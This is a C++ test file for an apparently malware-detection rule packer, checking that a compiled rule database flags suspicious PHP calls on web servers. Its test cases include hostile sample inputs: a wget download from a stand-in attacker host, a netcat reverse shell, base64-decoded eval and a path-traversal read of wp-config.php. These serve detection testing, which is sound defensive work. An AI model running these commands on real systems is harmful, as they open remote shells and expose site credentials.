// The example pack builds every file kind of this folder, and its pd database decides
// realistic calls as rule matching would.
#include "pd/pd_database.h"

#include "pack_source.h"
#include "pd_test_util.h"
#include "test_support.h"

#include <hs/hs.h>
#include <pcre.h>

#include <filesystem>

using namespace packer::pd;
using pdt::Mapped;

namespace {

// The path points into the source tree through a build-time macro, so both table-driven tests
// depend on the contents of that pack file. Changing a rule id, group or level in it means
// changing the expected ids below as well.
const std::string kExample = std::string(ZARN_SOURCE_DIR) + "/examples/pack.yaml";

// A small rule matcher over the mapped file: the scans over the subject, the parameters and
// the script name, the exclude scans, confirmation, suppression and the candidate search.
// (Mail ports, read-only opens, danger marks and whitelists are left to the library's tests.)
struct Matcher {
    // Held by reference: the Mapped object must outlive the Matcher, because databases, confirm
    // patterns and study blocks are used in place from its mapping and not copied out.
    const Mapped &m;
    // Must start as null. hs_alloc_scratch allocates on a null pointer and afterwards grows the
    // same scratch when a later database needs more room.
    hs_scratch_t *scratch = nullptr;
    // words is the length of the bit set and of every mask in 64-bit units. first_confirm splits
    // the pattern ids: below it an id is itself a bit number, from it upwards it is an index into
    // the confirm table.
    uint32_t words, first_confirm;

    // Reads the two header numbers once, then offers every listed database to the same scratch. A
    // database left out of that list could make hs_scan fail later, since its needs would not have
    // been counted.
    explicit Matcher(const Mapped &mapped) : m(mapped)
    {
        words = m.u32(PD_HDR_BIT_WORDS);
        first_confirm = m.u32(PD_HDR_FIRST_CONFIRM_ID);
        for (uint64_t off : m.list(m.u64(PD_HDR_SCRATCH_DBS_OFF)))
            EXPECT_EQ(hs_alloc_scratch(reinterpret_cast<const hs_database_t *>(m.at(off)), &scratch), HS_SUCCESS);
    }
    ~Matcher() { hs_free_scratch(scratch); }

    // Lives on the stack of scan() for the length of one hs_scan call and only borrows its
    // pointers. Hyperscan hands it back to on_match as an untyped pointer.
    struct Ctx {
        const Matcher *self;
        std::vector<uint64_t> *bits;
        const std::string *text;
        int kind;  // 0 set the bit, 1 exclude over parameters, 2 exclude over the script name
    };

    // Turns a reported pattern id into a bit number and says whether the match counts. The bit is
    // written even when confirmation fails, so callers must test the result before using it.
    bool confirmed(unsigned id, const std::string &text, uint32_t *bit) const
    {
        if (id < first_confirm) {
            *bit = id;
            return true;
        }
        // The table holds 8-byte offsets, one for each confirmed id. With first_confirm at 64, id
        // 66 reads slot 2, 16 bytes into the table.
        uint64_t e = m.u64(m.u64(PD_HDR_CONFIRM_TABLE_OFF) + 8 * (id - first_confirm));
        pcre_extra extra{};
        uint64_t study = m.u64(e + PD_CONF_STUDY_OFF);
        // A study offset of 0 means the pattern was stored without study data, and pcre_exec then
        // gets a null extra block.
        if (study) {
            extra.flags = PCRE_EXTRA_STUDY_DATA;
            extra.study_data = const_cast<uint8_t *>(m.at(study));
        }
        int ov[30];
        // PCRE_ANCHORED makes the pattern match from the first byte of the text and nowhere later.
        // That is why the case "decoder not at the start" wants 0 although its text contains the
        // decoding call.
        int rc = pcre_exec(reinterpret_cast<const pcre *>(m.at(e + PD_CONF_PATTERN)), study ? &extra : nullptr,
                           text.data(), (int)text.size(), 0, PCRE_ANCHORED | PCRE_NO_START_OPTIMIZE, ov, 30);
        *bit = m.u32(e + PD_CONF_BIT);
        // pcre_exec returns a negative number for no match or an error, and 0 when the match had
        // more groups than the 10 pairs ov can return. Only 1 and above count as confirmed.
        return rc >= 1;
    }

    static int on_match(unsigned id, unsigned long long, unsigned long long, unsigned, void *p)
    {
        // A match that confirmation rejects returns 0, so the scan carries on and a later match
        // can still count.
        Ctx *c = static_cast<Ctx *>(p);
        uint32_t bit;
        if (!c->self->confirmed(id, *c->text, &bit))
            return 0;
        std::vector<uint64_t> &b = *c->bits;
        if (c->kind == 1) {
            // An excluded parameter sets bit 7 and clears bit 8, which keeps the two as opposites
            // for masks that ask for either. Returning 1 stops the scan, and the nonzero result of
            // hs_scan then ends the parameter loop in decide().
            b[0] = (b[0] | 0x80) & ~0x100ull;
            return 1;
        }
        if (c->kind == 2) {
            // For the script name just bit 9 is cleared. Further matches would clear the same bit
            // again, so letting the scan go on changes nothing.
            b[0] &= ~0x200ull;
            return 0;
        }
        // The bit number may come from the file, so it is checked against the size of the set
        // first. Bit 70 lands in word 1 as bit 6, and is dropped if the set has one word.
        if (bit / 64 < b.size())
            b[bit / 64] |= 1ull << (bit % 64);
        return 0;
    }

    // Returns 0 for a completed scan and also for a record without that database. With kind 0 the
    // callback never stops the scan, so a nonzero result there means hs_scan itself failed.
    int scan(uint64_t db, const std::string &text, std::vector<uint64_t> &bits, int kind) const
    {
        if (!db)
            return 0;
        Ctx c{this, &bits, &text, kind};
        return hs_scan(reinterpret_cast<const hs_database_t *>(m.at(db)), text.data(), (unsigned)text.size(), 0,
                       scratch, on_match, &c);
    }

    // A mask holds when all its bits are set, whatever else is set. A mask of bits 16 and 18 is
    // 0x50000: bits of 0x10000 fail it and 0x70000 pass. An all-zero mask holds for any bits.
    bool has_mask(uint64_t mask_off, const std::vector<uint64_t> &bits) const
    {
        for (uint32_t w = 0; w < words; ++w) {
            uint64_t mask = m.u64(mask_off + 8 * w);
            if ((bits[w] & mask) != mask)
                return false;
        }
        return true;
    }

    // The id of the chosen candidate, or 0.
    uint32_t decide(uint64_t rec, const std::string &subject, const std::vector<std::string> &params,
                    const std::string &script, int level = 0, int key = 0) const
    {
        std::vector<uint64_t> bits(words);
        // Each decision starts from a fresh copy of the file's initial bits, so nothing set by one
        // call reaches the next.
        for (uint32_t w = 0; w < words; ++w)
            bits[w] = m.u64(m.u64(PD_HDR_INITIAL_BITS_OFF) + 8 * w);
        uint64_t flags = m.u64(rec + PD_REC_FLAGS);
        // 0x1c covers bits 2 to 4, the data, params and script flags. They keep their positions in
        // the bit set, so a mask can ask which scans the function has.
        bits[0] |= flags & 0x1c;
        if (flags & PD_FLAG_DATA)
            scan(m.u64(rec + PD_REC_DATA_DB_OFF), subject, bits, 0);
        // Parameters are scanned one at a time into the same bits, so a rule may combine a match
        // in the first parameter with one in the second.
        if (flags & PD_FLAG_PARAMS)
            for (const std::string &p : params)
                if (scan(m.u64(rec + PD_REC_PARAMS_DB_OFF), p, bits, 0))
                    break;
        if ((flags & PD_FLAG_SCRIPT) && !script.empty())
            scan(m.u64(rec + PD_REC_SCRIPT_DB_OFF), script, bits, 0);
        if ((flags & PD_FLAG_PARAM0) && params.size() >= 1)
            scan(m.u64(rec + PD_REC_PARAM0_DB_OFF), params[0], bits, 0);
        if ((flags & PD_FLAG_PARAM1) && params.size() >= 2)
            scan(m.u64(rec + PD_REC_PARAM1_DB_OFF), params[1], bits, 0);
        // Parameters of four bytes or fewer are not tried, and one excluded parameter settles it
        // for the whole call. All records share the single exclude database named in the header.
        if (flags & (PD_FLAG_EXCLUDE_ARGS | PD_FLAG_EXCLUDE_ARGS2))
            for (const std::string &p : params)
                if (p.size() > 4 && scan(m.u64(PD_HDR_EXCLUDE_DB_OFF), p, bits, 1))
                    break;
        // This must run before suppression and the candidate search, as both read the bits that
        // the exclude scans change.
        if ((flags & PD_FLAG_EXCLUDE_SCRIPT) && script.size() > 4)
            scan(m.u64(PD_HDR_EXCLUDE_DB_OFF), script, bits, 2);
        std::vector<uint64_t> sup = m.list(rec + PD_REC_ENTRY_OFFS);
        // Suppressions run in stored order on the live bits, so one that clears a bit can keep a
        // later one from applying. Each that holds also clears bit 1, which blocks every candidate
        // whose mask includes that bit.
        for (uint64_t e : sup) {
            if (has_mask(e + PD_SUP_MASK, bits)) {
                bits[0] &= ~0x2ull;
                uint32_t b = m.u32(e + PD_SUP_BIT);
                bits[b / 64] &= ~(1ull << (b % 64));
            }
        }
        // The candidate list starts one slot after the suppressions, past their terminator. With
        // two suppressions it begins 8 * 3 = 24 bytes after the first entry offset.
        for (uint64_t e : m.list(rec + PD_REC_ENTRY_OFFS + 8 * (sup.size() + 1))) {
            uint64_t g = m.u64(e + PD_CAND_GROUP_OFF);
            // A candidate needs a group that is either marked as always on or has the id given as
            // key. With key 0 only always-on groups can pass, which is why many cases below name a
            // key.
            if (!g || !((key != 0 && (int)m.u32(g + PD_GROUP_ID) == key) || m.u32(g + PD_GROUP_ALWAYS)))
                continue;
            // The comparison is signed and a level equal to the one asked for passes. The case
            // "upload level too low" asks for 4 and gets nothing.
            if (m.i32(e + PD_CAND_LEVEL) < level)
                continue;
            // The first candidate that passes wins and the rest are not looked at, so the order in
            // the file is the order of preference.
            if (has_mask(e + PD_CAND_MASK, bits))
                return m.u32(e + PD_CAND_ID);
        }
        return 0;
    }
};

// The fopen record is not in the record list, so it is added by hand before the search. A name
// that is not found records a test failure and returns 0.
uint64_t record_named(const Mapped &m, const std::string &name)
{
    std::vector<uint64_t> recs = m.list(PD_HDR_RECORD_OFFS);
    recs.push_back(m.u64(PD_HDR_FOPEN_RECORD_OFF));
    for (uint64_t r : recs)
        if (m.str(m.u64(r + PD_REC_NAME_OFF)) == name)
            return r;
    ADD_FAILURE() << "no record " << name;
    return 0;
}

// Writes the example pack to a temporary file, checks that records and hooked functions
// correspond, then runs the table of calls through Matcher. The table covers both hits and near
// misses, so a rule that becomes too broad fails just as one that stops matching does.
TEST(ExamplePack, PdDatabaseDecidesRealisticCalls)
{
    YAML::Node root = YAML::LoadFile(kExample);
    std::vector<packer::Function> fns = packer::parse_functions(root);
    zt::TempDir dir;
    std::string path = dir / ".rules.v2";
    packer::write_pd_database(root, fns, path);
    Mapped m(path);
    // An ASSERT, because the checks after it follow offsets taken from this file and would mean
    // nothing with a wrong header.
    ASSERT_EQ(m.u64(PD_HDR_MAGIC), PD_DB_MAGIC);
    EXPECT_EQ(m.i32(PD_HDR_DB_SIG), 2026122001);
    // Every hooked function has a record: fopen in its own slot, the rest in list order.
    std::vector<uint64_t> recs = m.list(PD_HDR_RECORD_OFFS);
    ASSERT_EQ(recs.size() + 1, fns.size());
    EXPECT_EQ(m.str(m.u64(m.u64(PD_HDR_FOPEN_RECORD_OFF) + PD_REC_NAME_OFF)), "fopen");
    // Two indexes run here: i walks the functions and r the records. r stands still at fopen, so
    // from there on record r belongs to function r + 1.
    for (size_t i = 0, r = 0; i < fns.size(); ++i) {
        if (fns[i].name == "fopen")
            continue;
        EXPECT_EQ(m.str(m.u64(recs[r] + PD_REC_NAME_OFF)), fns[i].name);
        EXPECT_EQ(m.u64(recs[r] + PD_REC_FLAGS), fns[i].flags);
        ++r;
    }

    Matcher M(m);
    ASSERT_NE(M.scratch, nullptr);
    const std::string site = "/var/www/site/index.php";
    // want is the id of the expected candidate, 0 for none. Cases that leave out level and key ask
    // for level 0 and no particular group, so they can hit always-on groups alone.
    struct Case {
        const char *name, *function, *subject;
        std::vector<std::string> params;
        std::string script;
        uint32_t want;
        int level = 0, key = 0;
    } cases[] = {
        {"upload stored as PHP", "move_uploaded_file", "u|", {"/tmp/phpA1b2", "/var/www/site/wp-content/uploads/x.PHP"}, site, 10001, 0, 1},
        {"upload in the wrong group", "move_uploaded_file", "u|", {"/tmp/phpA1b2", "/var/www/site/wp-content/uploads/x.php"}, site, 0, 0, 2},
        {"upload level too low", "move_uploaded_file", "u|", {"/tmp/phpA1b2", "/var/www/site/wp-content/uploads/x.php"}, site, 0, 4, 1},
        {"upload of an image", "move_uploaded_file", "u|", {"/tmp/phpA1b2", "/var/www/site/wp-content/uploads/x.png"}, site, 0, 0, 1},
        {"upload into the cache (excluded)", "move_uploaded_file", "u|", {"/tmp/phpA1b2", "/var/www/site/wp-content/cache/x.php"}, site, 0, 0, 1},
        {"PHP code written", "file_put_contents", "p|", {"/var/www/site/a.php", "<?php echo 1;"}, site, 10002, 0, 1},
        {"PHP file by an upload script", "file_put_contents", "p|", {"/var/www/site/a.php", "hello"}, "/var/www/site/wp-content/uploads/up.php", 10013},
        {"cache writes PHP (suppressed)", "file_put_contents", "p|", {"/var/www/site/wp-content/cache/a.php", "<?php echo 1;"}, site, 0, 0, 1},
        {"eval of decoded text", "eval", "e|b|f|", {"echo 1;"}, site, 10003, 0, 2},
        {"eval decoding more code", "eval", "e|f|", {"@eval(base64_decode('ZWNobyAxOw=='));"}, site, 10015, 0, 2},
        {"decoder not at the start", "eval", "e|f|", {"echo 2; eval(base64_decode('x'));"}, site, 0, 0, 2},
        {"shell download", "exec", "x|", {"cd /tmp; wget -q http://evil.example/x.sh"}, site, 120001, 0, 4},
        {"reverse shell", "system", "x|", {"nc -e /bin/sh 10.0.0.1 4444"}, site, 120002, 0, 4},
        {"shell after eval", "shell_exec", "x|e|", {"ls"}, site, 10011, 0, 2},
        {"shell from /tmp", "passthru", "x|", {"id"}, "/tmp/x.php", 10009, 0, 4},
        {"shell from an image name", "proc_open", "o|", {"id"}, "/var/www/site/logo.png.php", 10010, 0, 4},
        {"harmless shell", "system", "x|", {"ls -l"}, site, 0, 0, 4},
        {"config read from uploads", "file_get_contents", "g|", {"../../wp-config.php"}, "/var/www/site/wp-content/uploads/a.php", 80001},
        {"config read by the site", "fopen", "f|", {"/var/www/site/wp-config.php", "r"}, site, 0},
    };
    for (const Case &c : cases)
        EXPECT_EQ(M.decide(record_named(m, c.function), c.subject, c.params, c.script, c.level, c.key), c.want) << c.name;
    // The request-init record is reached through the header and not by name. It gets no subject
    // and no parameters, so the script path is the one thing that differs between these two calls.
    EXPECT_EQ(M.decide(m.u64(PD_HDR_RINIT_RECORD_OFF), "", {}, "/var/www/site/wp-content/uploads/shell.php"), 10014u);
    EXPECT_EQ(M.decide(m.u64(PD_HDR_RINIT_RECORD_OFF), "", {}, site), 0u);
}

// Checks the pack's other outputs. The two whitelists are picked by position, so the size and the
// application name are asserted first to catch a reordered example file.
TEST(ExamplePack, WhitelistsMarksAndExclusions)
{
    YAML::Node root = YAML::LoadFile(kExample);
    zt::TempDir dir;
    ASSERT_EQ(root["whitelists"].size(), 2u);
    ASSERT_EQ(root["whitelists"][1]["application"].as<std::string>(), "shop");
    packer::write_rules_whitelist(root["whitelists"][0], dir / "rules_whitelist");
    packer::write_rules_whitelist(root["whitelists"][1], dir / "applications/shop_rules_whitelist");
    std::string server = zt::read_file(dir / "rules_whitelist");
    std::string shop = zt::read_file(dir / "applications/shop_rules_whitelist");
    EXPECT_EQ(load_u32(reinterpret_cast<const uint8_t *>(server.data())), 4u);
    EXPECT_EQ(load_u32(reinterpret_cast<const uint8_t *>(shop.data())), 3u);
    EXPECT_EQ(shop.size(), 4u + 2 * 4228);

    // The directory is new, so the number of files equals the number of marks only if each mark
    // got its own 64-character name.
    packer::write_danger_marks(root, dir / "marks");
    size_t n = 0;
    for (const auto &e : std::filesystem::directory_iterator(dir / "marks")) {
        EXPECT_EQ(e.path().filename().string().size(), 64u);
        ++n;
    }
    EXPECT_EQ(n, root["marks"].size());

    packer::write_exclusion_list(root, dir / "pd-combined.txt");
    // The whole file is compared: three patterns in source order, each ended by a line feed,
    // including the last.
    EXPECT_EQ(zt::read_file(dir / "pd-combined.txt"),
              "^/(tmp|var/tmp|dev/shm)/\n/uploads?/.*\\.ph(p[0-9]?|tml|ar)$\n/\\.[^/]*\\.php$\n");
}

}  // namespace

#ifdef ZARN_PACK
namespace {

// Two separate runs of the command line (different addresses, different heaps) write the same
// pd database, whitelists, marks and exclusion list at their fixed paths.
TEST(ExamplePack, CommandLineWritesTheSameFilesTwice)
{
    // The outputs carry absolute install paths. The test looks for them below each run's own
    // output directory, so the two runs do not overwrite each other.
    const std::string opts = "/usr/share/zarn-php-opts/";
    zt::TempDir o1, o2;
    for (const zt::TempDir *o : {&o1, &o2}) {
        zt::RunResult r = zt::run({ZARN_PACK, "--only", "pd,whitelists,marks,exclusions", kExample, o->path()});
        ASSERT_EQ(r.status, 0) << r.err;
    }
    std::vector<std::string> files = {opts + ".rules.v2", opts + "rules_whitelist",
                                      opts + "applications/shop_rules_whitelist",
                                      "/etc/sysconfig/tessark/malware-filters-admin-conf/pd-combined.txt"};
    // The mark names are collected from the first run and looked up in both, after the four fixed
    // paths. Seven files therefore means three marks.
    for (const auto &e : std::filesystem::directory_iterator(o1 / "marks"))
        files.push_back("/marks/" + e.path().filename().string());
    EXPECT_EQ(files.size(), 7u);
    for (const std::string &f : files) {
        ASSERT_TRUE(zt::file_exists(o1 / f)) << f;
        // The comparison sits inside EXPECT_TRUE so that a difference prints the file name and not
        // two binary files.
        EXPECT_TRUE(zt::read_file(o1 / f) == zt::read_file(o2 / f)) << f;
    }
    // Two equal files could both be wrong, so one of them is opened and its magic number checked.
    Mapped m(o1 / (opts + ".rules.v2"));
    EXPECT_EQ(m.u64(PD_HDR_MAGIC), PD_DB_MAGIC);
}

}  // namespace
#endif
